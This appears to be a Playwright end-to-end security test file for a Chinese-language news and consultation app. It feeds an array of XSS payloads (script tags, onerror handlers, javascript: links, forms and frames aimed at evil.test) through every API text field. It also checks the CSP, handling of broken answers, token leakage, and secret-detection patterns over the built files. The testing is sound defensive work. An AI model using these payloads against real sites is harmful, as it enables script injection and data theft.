// The built app in Chromium, under its Content-Security-Policy, against a service that sends
// markup meant to run, broken answers and no network; and the built files hold no secret.
import { readdirSync, readFileSync, statSync } from "node:fs";
import path from "node:path";
import type { BrowserContext, Locator, Page, Route } from "@playwright/test";
import { appUrl, expect, logIn, test } from "./fixtures.ts";
import { deskSecret } from "./global-setup.ts";
import { settled } from "./settle.ts";

/**
 * The property of `window` that the payloads set and `expectNothingRan` reads back. Both take the
 * name from here, so they cannot drift apart.
 */
const MARK = "__hostile";
const win = (app: Page, name: string) => app.locator(`[data-window="${name}"]`);
const home = (app: Page) => app.locator('[data-frame="main_index"]');
/**
 * Matched as written, with a half-width comma and a full-width exclamation mark; changing either
 * makes the toast checks miss.
 */
const INTERNET_FAIL = "网络错误,请检查网络并重启APP！";

/** Payloads: each would set the title and the mark, call alert, or load evil.test. */
const VECTORS = [
  `<script>document.title=window.${MARK}=1;alert(1)</script>`,
  `<img src="x:" onerror="document.title=window.${MARK}=2;alert(2)">`,
  `<div onmouseover="alert(3)" onclick="document.title=window.${MARK}=3" autofocus tabindex="0" onfocus="alert(3)">看</div>`,
  `<a href="javascript:document.title=window.${MARK}=4">点</a>`,
  `<a href="data:text/html,<script>alert(5)</script>">d</a><object data="data:text/html,<script>alert(5)</script>"></object>`,
  `<svg onload="alert(6)"><script>alert(6)</script><a xlink:href="javascript:alert(6)"><text y="10">x</text></a></svg>`,
  `<iframe src="https://evil.test/frame" srcdoc="<script>parent.alert(7)</script>"></iframe><embed src="https://evil.test/e">`,
  `<form action="https://evil.test/steal"><input autofocus onfocus="alert(8)"><button formaction="javascript:alert(8)">提交</button></form>`,
  `<p style="background:url(javascript:alert(9))">样</p><style>*{background:url("https://evil.test/css")}</style><link rel="stylesheet" href="https://evil.test/s.css">`,
  `<<img src="x:" onerror=alert(10)//"><p <b>未闭合`,
  `<meta http-equiv="refresh" content="0;url=https://evil.test/"><base href="https://evil.test/">`,
  `<noscript><p title="</noscript><img src=x: onerror=alert(12)>"></noscript>`,
  // Markup the sanitizer keeps, pointing elsewhere: the policy keeps the browser from asking.
  `<img src="https://evil.test/pixel.png"><video src="https://evil.test/v.webm"></video>`,
];
/** Every payload at once, in every text. */
const PAYLOAD = VECTORS.join("");

// One worker runs this file in order, so the counts printed at the end are the whole run's.
test.describe.configure({ mode: "default" });

/** What the journeys drove through hostile answers, printed at the end. */
const ran = { screens: new Set<string>(), endpoints: new Set<string>() };
// `ran` holds sets, so a screen or endpoint used by several tests counts once in this line.
test.afterAll(() => {
  process.stdout.write(
    `hostile journeys: ${ran.screens.size} screens, ${ran.endpoints.size} endpoints, ${VECTORS.length} vectors\n`,
  );
});

/** A good answer with every text replaced by the payload. */
const poisoned = (v: unknown, key = ""): unknown => {
  // Tested before the type, so a code sent as a string survives too; replaced by the payload, it
  // could no longer be read as a code and the app would not treat the answer as a good one.
  if (key === "errcode") return v;
  // Addresses and dates are strings as well and are replaced like titles, which is why tests below
  // expect the whole payload in an image's `src`.
  if (typeof v === "string") return PAYLOAD;
  // The arrow function matters: a bare `map(poisoned)` would pass each element's index as `key`.
  if (Array.isArray(v)) return v.map((x) => poisoned(x));
  // The first test keeps null out, since its `typeof` is also "object". Property names stay and
  // only values change: `{errcode: 0, title: "a", n: 3, tags: ["b"]}` becomes `{errcode: 0, title:
  // PAYLOAD, n: 3, tags: [PAYLOAD]}`.
  if (v && typeof v === "object")
    return Object.fromEntries(Object.entries(v).map(([k, x]) => [k, poisoned(x, k)]));
  // Numbers, booleans and null pass unchanged, so numeric ids still lead to the next screen.
  return v;
};

/** What the page did that it must not: dialogs, requests elsewhere, errors, CSP refusals, logs. */
interface Watch {
  dialogs: string[];
  /**
   * Requests to other origins that finished, or failed for a reason other than the policy.
   */
  foreign: string[];
  errors: string[];
  /**
   * The subset of `console` lines that report refused markup in the page; refusals logged as
   * "noted" are left out.
   */
  violations: string[];
  console: string[];
  /**
   * Addresses of requests in the order they were made, the app's own included. Its length serves
   * as a bookmark: a test can look at what was asked after a given moment.
   */
  urls: string[];
}

/**
 * Call this before `open`: the listeners hear only later events, and the init script enters only
 * documents loaded after it is added. That is also why these tests take `page` and not the `app`
 * fixture, which has already opened the app when the test body starts.
 */
async function watch(app: Page): Promise<Watch> {
  const w: Watch = { dialogs: [], foreign: [], errors: [], violations: [], console: [], urls: [] };
  const origin = new URL(appUrl()).origin;
  app.on("dialog", (d) => {
    w.dialogs.push(`${d.type()}: ${d.message()}`);
    // With a listener in place Playwright leaves the dialog to it, and an unanswered dialog would
    // block the page and hang the test.
    void d.dismiss();
  });
  // The slash after the origin is needed: without it, an origin on port 5000 would also match an
  // address on port 50001. Addresses with `data:` and `blob:` do not leave the browser.
  const elsewhere = (u: string) => !u.startsWith(`${origin}/`) && !/^(data|blob):/.test(u);
  app.on("request", (r) => w.urls.push(r.url()));
  // A request elsewhere counts unless the policy stopped it before it left.
  app.on("requestfinished", (r) => {
    if (elsewhere(r.url())) w.foreign.push(r.url());
  });
  app.on("requestfailed", (r) => {
    // Failed requests count too, because evil.test is a reserved name that does not resolve: an
    // attempt to reach it ends as a failure, not as finished. Only the error text tells such an
    // attempt from one the policy stopped.
    if (elsewhere(r.url()) && !/^csp$|BLOCKED_BY_CSP/i.test(r.failure()?.errorText ?? ""))
      w.foreign.push(`${r.url()} (${r.failure()?.errorText})`);
  });
  app.on("pageerror", (e) => w.errors.push(String(e)));
  app.on("console", (m) => {
    w.console.push(m.text());
    // The script added below runs in the page and reports through the console, so this prefix must
    // stay in step with the text it writes.
    if (/^Content-Security-Policy refused/.test(m.text())) w.violations.push(m.text());
  });
  await app.addInitScript(() => {
    // Chromium also reports handlers that it merely parses in inert documents (the sanitizer's
    // own parse): only markup that is in the page, as it was sent, counts.
    document.addEventListener("securitypolicyviolation", (e) => {
      // When no element is behind a violation the event's target is the document; `el` is then
      // null and the line is logged as "noted".
      const el = e.target instanceof Element ? e.target : null;
      // Live means connected to the page and either carrying an `on…` attribute or being one of
      // the listed tags. A plain `<img>` pointing at evil.test, which the sanitizer keeps, is thus
      // only "noted" when the policy stops it, while an `<img onerror=…>` in the page is
      // "refused".
      const live =
        !!el?.isConnected &&
        ([...el.attributes].some((a) => a.name.startsWith("on")) ||
          /^(BASE|SCRIPT|IFRAME|OBJECT|EMBED|FORM|LINK|STYLE|META)$/.test(el.tagName));
      const what = el ? el.outerHTML.slice(0, 80) : "";
      console.error(
        `Content-Security-Policy ${live ? "refused markup in the page" : "noted"}: ${e.violatedDirective} ${what}`,
      );
    });
  });
  return w;
}

/** Nothing ran; only the expected refusals of the policy (markup that the sanitizer let by would add more). */
async function expectNothingRan(app: Page, w: Watch) {
  // Everything is read as it stands at this moment, so effects that may come late need a pause
  // before the call. `violations` is not checked here; tests that expect none check it themselves.
  expect(w.dialogs).toEqual([]);
  expect(w.foreign).toEqual([]);
  expect(w.errors).toEqual([]);
  // The function is serialised and run in the page, where `MARK` does not exist, so the name
  // travels as an argument. A payload that ran would leave its number here and mostly in the title
  // too; the address check catches a refresh, link or form that navigated.
  expect(await app.evaluate((m) => (window as unknown as Record<string, unknown>)[m], MARK)).toBeUndefined();
  expect(await app.title()).toBe("Velmora");
  expect(app.url()).toBe(appUrl());
}

/** Answers one endpoint of the service with `answer` (a good answer passes through `shape`). */
async function hostile(
  target: Page | BrowserContext,
  endpoint: string,
  answer: (route: Route) => Promise<void>,
): Promise<void> {
  // Recorded when the route is set up, whether or not the app then asks for it.
  ran.endpoints.add(endpoint);
  // The end of the pattern keeps longer paths out: "news/home/index" matches
  // `/api/news/home/index?page=1` but not `/api/news/home/index2`.
  await target.route(new RegExp(`/api/${endpoint}(\\?|$)`), answer);
}

const poison =
  (shape = poisoned) =>
  async (route: Route) => {
    // The real service answers first and only the body is replaced, so status, headers and the
    // shape of the data stay those of a good answer. The endpoint has to answer with JSON.
    const res = await route.fetch();
    await route.fulfill({ response: res, json: shape(await res.json()) });
  };

/** Opens the app as the journeys' fixture does: permissions held, so start-up asks nothing. */
async function open(app: Page) {
  // The navigation's response is returned so that a test can read the document's headers. Watches
  // and routes that must see start-up have to be in place before this call.
  await app.context().grantPermissions(["microphone", "camera"]);
  return app.goto(appUrl());
}

/**
 * The notice is accepted only after the login, because `logIn` ends once the tab pages have been
 * reopened; an answer given earlier would belong to a page that is gone.
 */
async function loggedInHome(app: Page) {
  await logIn(app);
  const h = home(app);
  await h.getByRole("button", { name: "同意", exact: true }).click();
  return h;
}

test("the app's document carries the policy and the app runs under it without a refusal", async ({
  page,
}) => {
  const w = await watch(page);
  const res = await open(page);
  const csp = res?.headers()["content-security-policy"] ?? "";
  // The directive has to end right after `'self'`: `script-src 'self' 'unsafe-inline'` would not
  // match.
  expect(csp).toMatch(/(^|; )script-src 'self'(;|$)/);
  expect(csp).not.toMatch(/unsafe-eval/);
  expect(csp).toContain(`connect-src 'self' ${appUrl()}`);
  await loggedInHome(page);
  await expect(home(page).locator("[data-news-id]").first()).toBeVisible();
  await home(page).locator("[data-news-id]").first().click();
  await expect(win(page, "news_detail").locator(".nd-title")).toBeVisible();
  // The service's answers are untouched in this test, so it sets the baseline: a refusal counted
  // in the hostile tests comes from their markup and not from the app's ordinary work.
  expect(w.violations).toEqual([]);
  expect(w.errors).toEqual([]);
});

test("markup in every text of the feed, the banners and a news item runs nothing", async ({ page }) => {
  const w = await watch(page);
  for (const e of ["news/home/index", "news/home/newslist", "news/home/show", "news/home/newpl_list"])
    await hostile(page, e, poison());
  await open(page);
  const h = await loggedInHome(page);
  const cards = h.locator("[data-news-id]");
  await expect(cards.first()).toBeVisible();
  // The payload is shown as text, whole.
  await expect(cards.first().locator(".t")).toHaveText(PAYLOAD);
  await h.locator(".banner").hover();
  await cards.first().click();
  const detail = win(page, "news_detail");
  await expect(detail.locator(".nd-title")).toHaveText(PAYLOAD);
  const body = detail.locator(".nd-body");
  for (const el of await body.locator("*").all())
    await el.hover({ force: true, timeout: 1000 }).catch(() => {});
  for (const a of await body.locator("a").all())
    await a.click({ force: true, timeout: 1000 }).catch(() => {});
  await detail.getByRole("button", { name: /^评论 \d+$/ }).click();
  await expect(win(page, "news_discuss").locator(".dc-text").first()).toHaveText(PAYLOAD);
  await settled(page);
  for (const s of ["main_index", "news/news_detail", "news/news_discuss"]) ran.screens.add(s);
  await expectNothingRan(page, w);
  expect(await body.locator("script, iframe, object, embed, form, style, link, meta, base").count()).toBe(0);
  // Markup that the sanitizer let by would meet the policy: it refused nothing.
  expect(w.violations).toEqual([]);

  // The watch itself: the same markup unsanitized is refused by the policy, and reported.
  await body.evaluate((el, html) => {
    el.insertAdjacentHTML("beforeend", html);
  }, PAYLOAD);
  await expect.poll(() => w.violations.length).toBeGreaterThan(0);
  expect(w.dialogs).toEqual([]);
});

test("markup in every text of the profile, the contact page and the documents runs nothing", async ({
  page,
}) => {
  const w = await watch(page);
  for (const e of [
    "member/member/getuserinfo",
    "home/home/getabout",
    "member/user/xieyi",
    "member/user/yinsi",
  ])
    await hostile(page, e, poison());
  await open(page);
  const login = win(page, "login");
  await login.getByText("“用户协议”").click();
  const doc = win(page, "user_deal");
  await expect(doc.getByRole("heading", { name: "用户协议", exact: true })).toBeVisible();
  await expect(doc.locator(".doc-body")).toContainText("看");
  for (const a of await doc.locator(".doc-body a").all())
    await a.click({ force: true, timeout: 1000 }).catch(() => {});
  await doc.getByLabel("返回").click();

  await loggedInHome(page);
  const root = win(page, "root");
  await root.getByRole("tab", { name: "个人中心" }).click();
  const centre = root.locator('[data-frame="personal_index"]');
  await expect(centre.locator(".pc-avatar img")).toHaveAttribute("src", PAYLOAD);
  await centre.getByRole("button", { name: "我的信息" }).click();
  const profile = win(page, "userinfo_win");
  await expect(profile.locator(".ui-nickname")).toHaveText(PAYLOAD);
  await profile.getByRole("button", { name: "返回" }).first().click();
  await centre.getByRole("button", { name: "联系我们" }).click();
  await expect(win(page, "about").locator(".about-qr img")).toHaveAttribute("src", PAYLOAD);
  await settled(page);
  for (const s of ["user/user_deal", "personal_index", "user/user_info", "user/about"]) ran.screens.add(s);
  await expectNothingRan(page, w);
  expect(w.violations).toEqual([]);
});

/** A picture drawn in the page, as a phone's album would hand it over. */
async function picture(app: Page) {
  // Runs in the browser, because the canvas that encodes the PNG exists only there; the picture
  // comes back as text in a data URL.
  const data = await app.evaluate(() => {
    const c = document.createElement("canvas");
    c.width = 320;
    c.height = 240;
    const g = c.getContext("2d") as CanvasRenderingContext2D;
    g.fillStyle = "#37a";
    g.fillRect(0, 0, 320, 240);
    return c.toDataURL("image/png");
  });
  // A data URL reads `data:image/png;base64,…`, so the part after the comma is the encoded file.
  // The avatar test finds the picture in the picker by this name.
  return { name: "IMG_0002.png", mimeType: "image/png", buffer: Buffer.from(data.split(",")[1], "base64") };
}

test("the avatar crop frame stays open through a refusal carrying markup, a server error and broken JSON, and saves on the next try", async ({
  page,
}) => {
  const w = await watch(page);
  await open(page);
  await loggedInHome(page);
  const root = win(page, "root");
  await root.getByRole("tab", { name: "个人中心" }).click();
  await root.locator('[data-frame="personal_index"]').getByLabel("编辑资料").click();
  const profile = win(page, "userinfo_win");
  await profile.getByText("头像", { exact: true }).click();
  // The wait starts before the click that opens the chooser and is awaited after it; begun later,
  // it could miss the event.
  const chooser = page.waitForEvent("filechooser");
  await profile.getByRole("button", { name: "图库" }).click();
  await (await chooser).setFiles(await picture(page));
  const grid = page.locator(".vh-picker");
  await grid.getByLabel("IMG_0002.png").click();
  await grid.getByRole("button", { name: "完成" }).click();
  const clip = profile.locator('[data-frame="avatar_clip"]');
  await expect(clip.locator(".cropper-container")).toBeVisible();

  // Used in this order, one for each try: a refusal whose message carries an `onerror` image, a
  // server error with no body, and JSON cut off after its first character.
  const answers: ((route: Route) => Promise<void>)[] = [
    (r) => r.fulfill({ json: { errcode: 2, msg: `保存失败${VECTORS[1]}` } }),
    (r) => r.fulfill({ status: 500, body: "" }),
    (r) => r.fulfill({ contentType: "application/json", body: "{" }),
  ];
  let next = 0;
  await hostile(page, "member/member/saveavatar", async (route) => {
    // Saves 1 to 3 take entries 0 to 2. The fourth finds `undefined` and goes on to the real
    // service, which is the try that must succeed.
    const answer = answers[next++];
    if (answer) await answer(route);
    else await route.continue();
  });
  for (let i = 0; i < answers.length; i++) {
    const saved = page.waitForResponse(/member\/member\/saveavatar/);
    await clip.getByRole("button", { name: "确定" }).click();
    // Without waiting for the answer, the two checks below could pass before the failure had
    // reached the app. They then require the loading overlay to be gone and the crop frame to be
    // still there.
    await saved;
    await expect(page.locator(".vh-keyframe")).toHaveCount(0);
    await expect(clip.locator(".cropper-container")).toBeVisible();
  }
  await clip.getByRole("button", { name: "确定" }).click();
  await expect(clip).toHaveCount(0, { timeout: 10_000 });
  ran.screens.add("user/avatar_clip");
  // Includes `errors`, so the cut-off JSON must not have surfaced as an uncaught exception.
  await expectNothingRan(page, w);
});

test.describe("broken answers end in the network-failure toast and leave no overlay", () => {
  const faults: [string, (route: Route) => Promise<void>][] = [
    ["malformed JSON", (r) => r.fulfill({ contentType: "application/json", body: '{"errcode":0,"list":[{' })],
    ["an empty body", (r) => r.fulfill({ contentType: "application/json", body: "" })],
    [
      "HTTP 500",
      (r) => r.fulfill({ status: 500, contentType: "application/json", body: '{"errcode":0,"list":[]}' }),
    ],
    ["a dropped connection", (r) => r.abort("connectionreset")],
  ];
  for (const [name, answer] of faults) {
    test(name, async ({ page }) => {
      const w = await watch(page);
      await open(page);
      const h = await loggedInHome(page);
      await expect(h.locator("[data-news-id]").first()).toBeVisible();
      await hostile(page, "news/home/newslist", answer);
      await h.getByRole("button", { name: "高考", exact: true }).click();
      await expect(page.getByText(INTERNET_FAIL)).toBeVisible();
      await expect(page.locator(".vh-keyframe")).toHaveCount(0);
      expect(w.errors).toEqual([]);
      ran.screens.add("main_index");
    });
  }

  test("a slow answer keeps the overlay up until it comes, then the feed shows", async ({ page }) => {
    await page.clock.install();
    await open(page);
    const h = await loggedInHome(page);
    await expect(h.locator("[data-news-id]").first()).toBeVisible();
    let release = () => {};
    const held = new Promise<void>((r) => {
      release = r;
    });
    await hostile(page, "news/home/show", async (route) => {
      await held;
      await route.continue();
    });
    await h.locator("[data-news-id]").first().click();
    const detail = win(page, "news_detail");
    await expect(detail.locator(".vh-keyframe")).toHaveCount(1);
    // Two seconds on the page's clock: the overlay is still up.
    await page.clock.fastForward(2000);
    await expect(detail.locator(".vh-keyframe")).toHaveCount(1);
    release();
    await expect(detail.locator(".nd-title")).toBeVisible();
    await expect(page.locator(".vh-keyframe")).toHaveCount(0);
    ran.screens.add("news/news_detail");
  });
});

test("offline: the wrappers refuse at once, page helpers end in the network toast, and the app recovers", async ({
  page,
  context,
}) => {
  const w = await watch(page);
  await open(page);
  const h = await loggedInHome(page);
  await expect(h.locator("[data-news-id]").first()).toBeVisible();
  const root = win(page, "root");
  // Once online, so the contact page's code is loaded before the network goes.
  await root.getByRole("tab", { name: "个人中心" }).click();
  const centre = root.locator('[data-frame="personal_index"]');
  await centre.getByRole("button", { name: "联系我们" }).click();
  await expect(win(page, "about").locator(".about-qr img")).toBeVisible();
  await win(page, "about").getByRole("button", { name: "返回" }).click();

  await context.setOffline(true);
  // Marks the place in `urls`, so that only requests made after the network went are examined
  // below.
  const asked = w.urls.length;
  await centre.getByRole("button", { name: "联系我们" }).click();
  await expect(page.getByText("网络未连接，请检查您的网络", { exact: true })).toBeVisible();
  // The wrapper refused before sending anything: no request to the service was even started. Other
  // addresses are left out of this check.
  expect(w.urls.slice(asked).filter((u) => u.includes("/api/"))).toEqual([]);
  await expect(page.locator(".vh-keyframe")).toHaveCount(0);
  // The contact window opened although its data was refused, and it covers the tab bar needed
  // next.
  await win(page, "about").getByRole("button", { name: "返回" }).click();

  await root.getByRole("tab", { name: "首页" }).click();
  // This path ends differently from the contact page: the feed's request shows the general failure
  // toast, not the "not connected" one.
  await h.getByRole("button", { name: "中考", exact: true }).click();
  await expect(page.getByText(INTERNET_FAIL)).toBeVisible();
  await expect(page.locator(".vh-keyframe")).toHaveCount(0);

  // The page is not reloaded, so the feed and the contact page must recover in the same running
  // app.
  await context.setOffline(false);
  await h.getByRole("button", { name: "高考", exact: true }).click();
  await expect(h.locator("[data-news-id]").first()).toBeVisible();
  await root.getByRole("tab", { name: "个人中心" }).click();
  await centre.getByRole("button", { name: "联系我们" }).click();
  await expect(win(page, "about").locator(".about-qr img")).toBeVisible();
  expect(w.errors).toEqual([]);
});

test("the session token appears in no address and no log line", async ({ page }) => {
  const w = await watch(page);
  await open(page);
  const h = await loggedInHome(page);
  await h.locator("[data-news-id]").first().click();
  await expect(win(page, "news_detail").locator(".nd-title")).toBeVisible();
  // The store keeps values as JSON, so the token is parsed to drop its quotes; a missing entry
  // reads as an empty string.
  const token = await page.evaluate(() => JSON.parse(localStorage.getItem("velmora.store.token") ?? '""'));
  // Makes sure a real token was found before it is searched for, so a changed storage key fails
  // here and not in a misleading way below.
  expect(token).toMatch(/.{16,}/);
  expect(w.urls.filter((u) => u.includes(token))).toEqual([]);
  expect(w.console.filter((l) => l.includes(token))).toEqual([]);
  // Looks for the token anywhere inside a `src` or `href` of the page as it stands, which also
  // covers links that were never followed.
  expect(await page.locator(`[src*="${token}"], [href*="${token}"]`).count()).toBe(0);
});

test("the built files hold no secret setting", async ({ page }) => {
  const dist = path.resolve(import.meta.dirname ?? __dirname, "..", "dist");
  // Lists the files of all subfolders as one flat array; folders themselves are not in it.
  const files = (function walk(dir: string): string[] {
    return readdirSync(dir).flatMap((n) => {
      const p = path.join(dir, n);
      return statSync(p).isDirectory() ? walk(p) : [p];
    });
  })(dist);
  // The service answers this address at run time, as the request below shows, but the file must
  // not be part of the build.
  expect(files.map((f) => path.basename(f))).not.toContain("settings.json");
  const settings = (await (await page.request.get(`${appUrl()}settings.json`)).json()) as Record<
    string,
    string
  >;
  // The values to search for come from the running service. Absent and empty ones are dropped,
  // because an empty string is contained in every file.
  const secrets = ["ObjectStoreAccessKeySecret", "ObjectStoreAccessKeyId", "WeChatAppSecret"]
    .map((k) => settings[k])
    .filter((v): v is string => typeof v === "string" && v.length > 0);
  for (const f of files.filter((x) => /\.(js|html|css|json|map|txt)$/.test(x))) {
    const text = readFileSync(f, "utf8");
    // Compares a boolean and not the text, so a failure names the file without printing the secret
    // or the whole bundle.
    for (const s of secrets) expect(text.includes(s), `${f} holds a secret setting`).toBe(false);
    // An object-store access key id, a key written as a literal, a private key.
    expect(text, f).not.toMatch(/LTAI[0-9A-Za-z]{12,}/);
    expect(text, f).not.toMatch(/AccessKeySecret["']?\s*[:=]\s*["'][^"']+["']/);
    expect(text, f).not.toMatch(/-----BEGIN [A-Z ]*PRIVATE KEY-----/);
    // Needs at least eight characters between the quotes, so an empty or short placeholder passes.
    // These patterns work without the settings' values and hold even when `secrets` is empty.
    expect(text, f).not.toMatch(/access_token["']?\s*[:=]\s*["'][^"']{8,}["']/);
  }
});

test("markup in every text of the consultation's tab, directory, cards and home page runs nothing", async ({
  page,
}) => {
  const w = await watch(page);
  for (const e of [
    "zixun/home/index",
    "zixun/dayi/getlist",
    "zixun/zhuanjia/getlist",
    "zixun/school/getlist",
    "zixun/zhuanjia/dyshow",
    "zixun/zhuanjia/show",
    "zixun/zhuanjia/dtlist",
  ])
    await hostile(page, e, poison());
  await open(page);
  await loggedInHome(page);
  await win(page, "root").getByRole("tab", { name: "招考答疑" }).click();
  const tab = win(page, "root").locator('[data-frame="ask_index"]');
  // A question's text goes through the sanitizer (markup, not its source, is drawn); names and
  // profiles are text, whole.
  const drawnAsMarkup = async (rich: Locator) => {
    await expect(rich).toContainText("看");
    await expect(rich).not.toContainText("onerror");
  };
  await drawnAsMarkup(tab.locator(".ai-q .cs-rich").first());
  await expect(tab.locator(".cs-p .cs-name").first()).toHaveText(PAYLOAD);
  await tab.locator(".ai-cat").first().click();
  const dir = win(page, "w_ask_list");
  await drawnAsMarkup(dir.locator('[data-frame="ask_list"] .cs-q .cs-rich').first());
  await dir.getByRole("tab", { name: "专家列表" }).click();
  const expert = dir.locator('[data-frame="expert_list"] .cs-p').first();
  await expect(expert.locator(".cs-name")).toHaveText(PAYLOAD);
  await expert.click();
  const card = win(page, "expert_detail");
  await expect(card.locator(".pc-review .cs-msg").first()).toHaveText(PAYLOAD);
  await drawnAsMarkup(card.locator(".pc-q .cs-rich").first());
  for (const el of await card.locator(".cs-rich *").all())
    await el.hover({ force: true, timeout: 1000 }).catch(() => {});
  await card.locator(".pc-home-link").click();
  const main = win(page, "expert_main");
  await expect(main.locator(".em-name")).toHaveText(PAYLOAD);
  await expect(main.locator(".em-row").first()).toBeVisible();
  await settled(page);
  for (const s of [
    "ask_index",
    "ask/w_ask_list",
    "ask/ask_list",
    "ask/expert_list",
    "ask/expert_detail",
    "ask/expert_main",
  ])
    ran.screens.add(s);
  await expectNothingRan(page, w);
  expect(
    await page.locator(".cs-rich :is(script, iframe, object, embed, form, style, link, meta, base)").count(),
  ).toBe(0);
  expect(w.violations).toEqual([]);
});

test("markup in every text of the record screens runs nothing", async ({ page }) => {
  const w = await watch(page);
  // A fresh user has no records: each list answers one poisoned row, then the end.
  const rows: Record<string, unknown> = {
    "zixun/member/dayi": { id: 1, content: "x", addtime: "x", zannum: 1 },
    "zixun/member/touting": { dyid: 2, content: "x", addtime: "x", zannum: 1 },
    "zixun/member/school": { yxid: 3, logo: "x", title: "x", scnum: 1, dyznum: 1, message: "x" },
    "zixun/member/zhuanjia": {
      uid: 4,
      avatar: "x",
      name: "x",
      scnum: 1,
      dyznum: 1,
      pricemsg: "x",
      message: "x",
    },
    "news/member/newslist": {
      newsid: 5,
      title: "x",
      show_mode: 3,
      images: ["x", "x", "x"],
      author: { nickname: "x" },
      addtime: "x",
    },
    "news/member/newpllist": {
      newsid: 5,
      avatar: "x",
      nickname: "x",
      addtime: "x",
      zannum: 1,
      title: "x",
      pllist: [{ hfuser: { nickname: "x" }, messaage: "x" }],
    },
  };
  for (const [endpoint, row] of Object.entries(rows))
    await hostile(page, endpoint, async (route) => {
      const first = new URL(route.request().url()).searchParams.get("page") === "1";
      await route.fulfill({ json: { errcode: 0, list: first ? [poisoned(row)] : [] } });
    });
  await open(page);
  await loggedInHome(page);
  await win(page, "root").getByRole("tab", { name: "个人中心" }).click();
  const centre = win(page, "root").locator('[data-frame="personal_index"]');
  // Questions come as markup and show its text; every other field is shown as it came.
  const markupText = await page.evaluate(
    (p) => new DOMParser().parseFromString(p, "text/html").body.textContent ?? "",
    PAYLOAD,
  );
  for (const [entry, name, text, shown] of [
    ["我的提问", "myask", ".rc-content", markupText],
    ["我的旁听", "myattend", ".rc-content", markupText],
    ["关注", "mycare", ".rc-name", PAYLOAD],
    ["评论", "mydiscuss", ".rc-content", PAYLOAD],
    ["收藏", "mycollect", ".rc-title", PAYLOAD],
  ] as const) {
    await centre.getByRole("button", { name: entry, exact: true }).click();
    const records = win(page, name);
    await expect(records.locator(text).first()).toHaveText(shown);
    for (const el of await records.locator(".rc-row *").all())
      await el.hover({ force: true, timeout: 1000 }).catch(() => {});
    if (name === "mycare") {
      await records.getByRole("tab", { name: "关注的专家" }).click();
      await expect(records.locator(".rc-price").first()).toHaveText(`${PAYLOAD}咨询`);
    }
    ran.screens.add(`user/${name}`);
    await records.getByRole("button", { name: "返回" }).first().click();
    await expect(records).toHaveCount(0);
  }
  await settled(page);
  await expectNothingRan(page, w);
  expect(w.violations).toEqual([]);
});

test("markup in every text of the desk's questions, answers, calendar and appointments runs nothing", async ({
  page,
}) => {
  const w = await watch(page);
  // Answers of the desk's lists with one row of each kind, every text the payload.
  const P = PAYLOAD;
  const answers: Record<string, unknown> = {
    questions: {
      ok: true,
      unanswered: [{ id: 1, asker: P, askedAt: 0, content: P }],
      answered: [{ id: 2, asker: P, askedAt: 0, content: P, answer: P, audio: true, answeredAt: 0 }],
    },
    calendar: {
      ok: true,
      date: P,
      template: [{ weekday: 1, starttime: P, endtime: P, capacity: P }],
      slots: [
        {
          id: 1,
          starttime: P,
          endtime: P,
          capacity: P,
          booked: 0,
          past: false,
          bookings: [{ id: 1, type: P, nickname: P }],
        },
      ],
    },
    appointments: {
      ok: true,
      appointments: [
        { id: 1, type: P, date: P, from: P, to: P, ryuid: P, nickname: P, startsAt: 0, endsAt: 0 },
      ],
    },
  };
  for (const [e, json] of Object.entries(answers))
    await page.route(new RegExp(`/desk/api/${e}(\\?|$)`), (route) => route.fulfill({ json }));
  await page.context().grantPermissions(["microphone", "camera"]);
  await page.goto(`${appUrl()}desk/`);
  await page.getByLabel("专家", { exact: true }).selectOption("107");
  await page.getByLabel("登录密钥").fill(deskSecret("107"));
  await page.getByRole("button", { name: "登录" }).click();
  await expect(page.locator("#conn")).toHaveText("已连接");
  // Every text drawn as text, whole: questions, askers, answers, slots, bookers, appointments.
  await expect(page.locator("#unanswered .text").first()).toHaveText(PAYLOAD);
  await expect(page.locator("#unanswered .meta").first()).toContainText(PAYLOAD);
  await expect(page.locator("#answered .text").last()).toHaveText(PAYLOAD);
  await expect(page.locator("#slots > li").first()).toContainText(PAYLOAD);
  await expect(page.locator("#appointments > li").first()).toContainText(PAYLOAD);
  await page.locator("#unanswered > li").first().getByRole("button", { name: /^回答/ }).click();
  await expect(page.locator("#unanswered form")).toHaveCount(1);
  for (const el of await page.locator("#questions li, #calendar li, #appointments li").all())
    await el.hover({ force: true, timeout: 1000 }).catch(() => {});
  await page.waitForTimeout(300);
  const drawn = "#questions, #calendar, #appointments";
  expect(
    await page
      .locator(drawn)
      .locator(
        "script, img, svg, iframe, object, embed, style, link, meta, base, a, video, p[style], div[onmouseover], noscript",
      )
      .count(),
  ).toBe(0);
  expect(w.dialogs).toEqual([]);
  expect(w.foreign).toEqual([]);
  expect(w.errors).toEqual([]);
  expect(w.violations).toEqual([]);
  expect(await page.evaluate((m) => (window as unknown as Record<string, unknown>)[m], MARK)).toBeUndefined();
  expect(await page.title()).toBe("Velmora 专家工作台");
});
